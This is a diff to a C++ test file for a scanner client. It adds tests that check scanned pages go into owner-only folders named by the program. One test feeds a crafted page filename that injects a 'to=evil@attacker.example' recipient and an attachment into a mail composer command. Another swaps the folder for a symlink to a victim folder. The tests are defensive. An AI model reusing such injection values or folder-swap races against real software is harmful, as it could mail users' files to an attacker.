@@ -640,16 +640,18 @@ TEST_F(ScannerClient, PageIntoTheWorkFolderIsOwnerOnly) {
 }
 
 // A folder of its own for one scan's pages: a new one each time below the work folder, owner-only,
-// and its pages keep their names and the work folder's rights, whatever a folder of the same name
-// as another scan's pages holds.
-TEST_F(ScannerClient, PagesIntoAFolderOfTheirOwnAreOwnerOnlyAndKeepTheirNames) {
+// and its pages get the program's names and the work folder's rights, whatever a folder of the
+// same name as another scan's pages holds.
+TEST_F(ScannerClient, PagesIntoAFolderOfTheirOwnAreOwnerOnlyAndNamedByTheProgram) {
     ScopedEnv config("XDG_CONFIG_HOME", dir / "config");
     scanner::ScanStatus status = FinishedScan(2);
     const std::string work = dir / "config/Havrel/LumidexUSR/WorkDir";
     std::string first, second;
-    ASSERT_TRUE(vc->MakePageFolder("mail-", first));
-    ASSERT_TRUE(vc->MakePageFolder("mail-", second));
+    COpenedFolder::Identity firstMade, secondMade;
+    ASSERT_TRUE(vc->MakePageFolder("mail-", first, firstMade));
+    ASSERT_TRUE(vc->MakePageFolder("mail-", second, secondMade));
     EXPECT_NE(first, second);
+    EXPECT_FALSE(firstMade == secondMade);
     for (const std::string& folder : {first, second}) {
         ASSERT_EQ(folder.rfind(work + "/mail-", 0), 0u) << folder;
         EXPECT_EQ(folder.size(), work.size() + std::string("/mail-XXXXXX/").size()) << folder;
@@ -657,7 +659,7 @@ TEST_F(ScannerClient, PagesIntoAFolderOfTheirOwnAreOwnerOnlyAndKeepTheirNames) {
     }
     EXPECT_EQ(Mode(work), 0700u);
 
-    ASSERT_TRUE(vc->GetPage(status.filename, 1, first.c_str(), true));
+    ASSERT_TRUE(vc->GetPage(status.filename, 1, first.c_str(), &firstMade));
     ASSERT_TRUE(vc->GetPage(status.filename, 1, nullptr));
     const std::string page = ReadAll(dir / "device/Scan/img_1.jpg");
     EXPECT_EQ(ReadAll(first + "img_1.jpg"), page);
@@ -667,12 +669,52 @@ TEST_F(ScannerClient, PagesIntoAFolderOfTheirOwnAreOwnerOnlyAndKeepTheirNames) {
     EXPECT_TRUE(fs::is_empty(second));
     EXPECT_TRUE(channels.AllClosed());
 
+    // The device's name for a page reaches neither the folder nor the mail: quotes and commas
+    // would mean more to the composer command than a name.
+    const std::string evil = "C:\\Scan\\%d',to='evil@attacker.example',attachment='x";
+    status = FinishedScan(2, evil);
+    ASSERT_EQ(std::string(status.filename), evil);
+    ASSERT_TRUE(vc->GetPage(status.filename, 1, second.c_str(), &secondMade));
+    EXPECT_EQ(ReadAll(second + "img_1"), ReadAll(dir / "device/Scan/1',to='evil@attacker.example',attachment='x"));
+    EXPECT_EQ(std::distance(fs::directory_iterator(second), fs::directory_iterator()), 1);
+    // The data source and a saving scan still get the device's names.
+    ASSERT_TRUE(vc->GetPage(status.filename, 1, nullptr));
+    EXPECT_TRUE(fs::exists(work + "/1',to='evil@attacker.example',attachment='x"));
+
     // A folder that cannot be made below the work folder is a failure, not a folder elsewhere.
     ASSERT_TRUE(CUSRSettings::SetCUWorkDir(CString((dir / "blocker").c_str())));
     dir.Write("blocker", "a file where the work folder should be");
     std::string none;
-    EXPECT_FALSE(vc->MakePageFolder("mail-", none));
+    COpenedFolder::Identity noneMade;
+    EXPECT_FALSE(vc->MakePageFolder("mail-", none, noneMade));
     EXPECT_TRUE(none.empty());
+}
+
+// In a work folder another user can write, the folder made for a scan's pages may be swapped for a
+// folder of theirs, or a link to one of the user's, between its making and a page: the page is
+// then written nowhere.
+TEST_F(ScannerClient, APageIsWrittenOnlyIntoTheVeryFolderMadeForIt) {
+    ScopedEnv config("XDG_CONFIG_HOME", dir / "config");
+    scanner::ScanStatus status = FinishedScan(1);
+    fs::create_directories(dir / "victim");
+    for (const bool link : {false, true}) {
+        SCOPED_TRACE(link ? "a link in its place" : "another folder in its place");
+        std::string folder;
+        COpenedFolder::Identity made;
+        ASSERT_TRUE(vc->MakePageFolder("mail-", folder, made));
+        const std::string path = folder.substr(0, folder.size() - 1);
+        fs::rename(path, path + "-moved");
+        if (link) fs::create_directory_symlink(dir / "victim", path);
+        else fs::create_directory(path);
+        device->ClearRequests();
+        EXPECT_FALSE(vc->GetPage(status.filename, 0, folder.c_str(), &made));
+        EXPECT_TRUE(Logged("Page folder " + folder + " is no longer the one made for the scan: page 0 not written"));
+        EXPECT_TRUE(fs::is_empty(dir / "victim"));
+        EXPECT_TRUE(fs::is_empty(path));
+        EXPECT_TRUE(fs::is_empty(path + "-moved"));
+        EXPECT_TRUE(OpenedFiles().empty());
+        EXPECT_TRUE(channels.AllClosed());
+    }
 }
 
 // A work folder setting that is empty or relative once expanded names no folder of its own: the
